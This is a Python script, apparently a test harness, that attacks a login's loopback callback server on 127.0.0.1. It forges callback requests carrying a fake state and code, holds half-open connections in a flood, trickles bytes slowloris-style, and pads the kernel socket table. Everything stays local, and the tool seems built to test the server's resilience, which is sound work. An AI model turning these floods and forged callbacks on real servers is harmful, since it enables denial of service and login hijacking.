#!/usr/bin/env python3
"""What a second user of the machine, or a hostile page in the person's browser, can do
to a login's loopback callback server. Everything stays on loopback.

usage: callback_attacks.py pad COUNT
         COUNT listening sockets of its own, each on an address of 127.77.0.0/16, to
         make the kernel's socket table slow to read; writes "ready" on standard output
         once they listen and holds them until killed.
       callback_attacks.py forge PORT COUNT
         COUNT forged callbacks (GET /callback?state=forged&code=...), each sent and
         closed at once, without waiting for an answer.
       callback_attacks.py flood PORT IN_FLIGHT SECONDS
         keeps IN_FLIGHT connections open for SECONDS, each sending half a request and
         opened again as soon as the server closes it; prints how many it opened.
       callback_attacks.py trickle PORT COUNT SECONDS
         COUNT connections that each send a byte a second for SECONDS.
"""
import selectors
import socket
import sys
import time


def connect(port):
    s = socket.socket()
    s.setblocking(False)
    try:
        s.connect(("127.0.0.1", port))
    except BlockingIOError:
        pass
    except OSError:
        s.close()
        return None
    return s


def pad(count):
    held = []
    for i in range(count):
        s = socket.socket()
        s.bind(("127.77.%d.%d" % (1 + i // 250, 1 + i % 250), 0))
        s.listen(1)
        held.append(s)
    print("ready", flush=True)
    while True:
        time.sleep(60)


def forge(port, count):
    request = b"GET /callback?state=forged&code=forged-code HTTP/1.1\r\nHost: 127.0.0.1\r\n\r\n"
    for _ in range(count):
        try:
            with socket.create_connection(("127.0.0.1", port), timeout=5) as s:
                s.sendall(request)
        except OSError:
            pass


def flood(port, in_flight, seconds):
    sel = selectors.DefaultSelector()
    opened = 0

    def add():
        nonlocal opened
        s = connect(port)
        if s is not None:
            opened += 1
            sel.register(s, selectors.EVENT_WRITE | selectors.EVENT_READ, "new")

    for _ in range(in_flight):
        add()
    end = time.time() + seconds
    while time.time() < end:
        for key, events in sel.select(timeout=0.1):
            s = key.fileobj
            if key.data == "new" and events & selectors.EVENT_WRITE:
                try:
                    s.send(b"GET /callback?state=forged HTTP/1.1\r\n")
                except OSError:
                    pass
                sel.modify(s, selectors.EVENT_READ, "sent")
                continue
            try:
                data = s.recv(4096)
            except OSError:
                data = b""
            if not data:
                sel.unregister(s)
                s.close()
                add()
    print(opened, flush=True)


def trickle(port, count, seconds):
    conns = []
    for _ in range(count):
        try:
            conns.append(socket.create_connection(("127.0.0.1", port), timeout=2))
        except OSError:
            pass
    for _ in range(seconds):
        for c in conns:
            try:
                c.send(b"G")
            except OSError:
                pass
        time.sleep(1)


if __name__ == "__main__":
    what, args = sys.argv[1], [int(a) for a in sys.argv[2:]]
    {"pad": pad, "forge": forge, "flood": flood, "trickle": trickle}[what](*args)
